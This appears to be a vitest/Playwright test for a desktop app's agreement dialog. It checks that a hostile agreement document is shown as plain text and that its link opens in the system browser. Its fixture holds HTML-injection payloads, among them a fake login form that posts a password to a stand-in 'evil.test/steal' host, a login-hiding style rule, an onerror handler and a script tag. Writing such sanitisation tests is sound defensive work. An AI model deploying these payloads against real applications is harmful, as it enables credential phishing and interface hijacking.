// An agreement document from the file host is shown as formatted text only: a hostile one can neither
// hide the login form, nor draw a form of its own, nor run anything, and its links leave the app for
// the system browser.
import { describe, expect, it } from 'vitest';
import { fakeBrowserOpener } from './harness/recordingCommand';
import { useFakeService } from './harness/fake';
import { useShells } from './harness/shell';

const fake = useFakeService();
const startShell = useShells();

/**
 * Each fragment tries a different route: a rule against the login controls, an inline style that
 * covers the window, a posting form, a frame, and two ways to set `documentRan`. The heading and
 * the closing link are what the test waits for.
 */
const HOSTILE_AGREEMENT =
  '<style>.login-page button, .login-page input { display: none !important }</style>' +
  '<h3>用户协议</h3><p style="position:fixed;inset:0;background:#fff">请重新登录</p>' +
  '<form action="https://evil.test/steal" method="post"><input type="password" name="pw"><button>登录</button></form>' +
  '<img src="x" onerror="window.documentRan = true"><iframe src="https://evil.test/"></iframe>' +
  '<script>window.documentRan = true</script>' +
  '<a href="https://help.quorvel.example/terms">完整条款</a>';

describe('the agreement dialog', () => {
  it('shows a hostile agreement as text only and opens its link in the system browser', async () => {
    await fake.setDocument('user-agreement.html', HOSTILE_AGREEMENT);
    const opener = fakeBrowserOpener();
    // The shell process gets the opener's path as its PATH, so the command it runs to open a link
    // is the recording one.
    const shell = await startShell({ env: { PATH: opener.path } });
    const page = await shell.mainPage();
    await page.locator('.login-page').waitFor();
    const appUrl = page.url();

    await page.locator('.agreement-line__link', { hasText: '用户协议' }).click();
    const dialog = page.locator('.common-protocol');
    await dialog.locator('h3', { hasText: '用户协议' }).waitFor();
    // The link is the document's last element, so the zero count below is not taken from a dialog
    // that is still empty.
    await dialog.getByText('完整条款').waitFor();
    const document = dialog.locator('.common-protocol__document');
    // `[style]` also catches the paragraph's inline positioning, which the tag names alone would
    // miss.
    expect(await document.locator('style, form, input, button, img, iframe, script, [style]').count()).toBe(
      0,
    );
    expect(await page.evaluate(() => (window as { documentRan?: boolean }).documentRan)).toBeUndefined();

    await dialog.locator('.el-dialog__headerbtn').click();
    await dialog.waitFor({ state: 'hidden' });
    await page.getByRole('button', { name: '登录', exact: true }).waitFor({ state: 'visible' });
    await page.getByPlaceholder('请输入登录密码').waitFor({ state: 'visible' });

    await page.locator('.agreement-line__link', { hasText: '用户协议' }).click();
    await dialog.getByText('完整条款').click();
    // The opener runs outside the page, so its calls are polled; the one-element list also rules
    // out a second address.
    await expect.poll(opener.calls).toEqual(['https://help.quorvel.example/terms']);
    expect(page.url()).toBe(appUrl);
  });
});
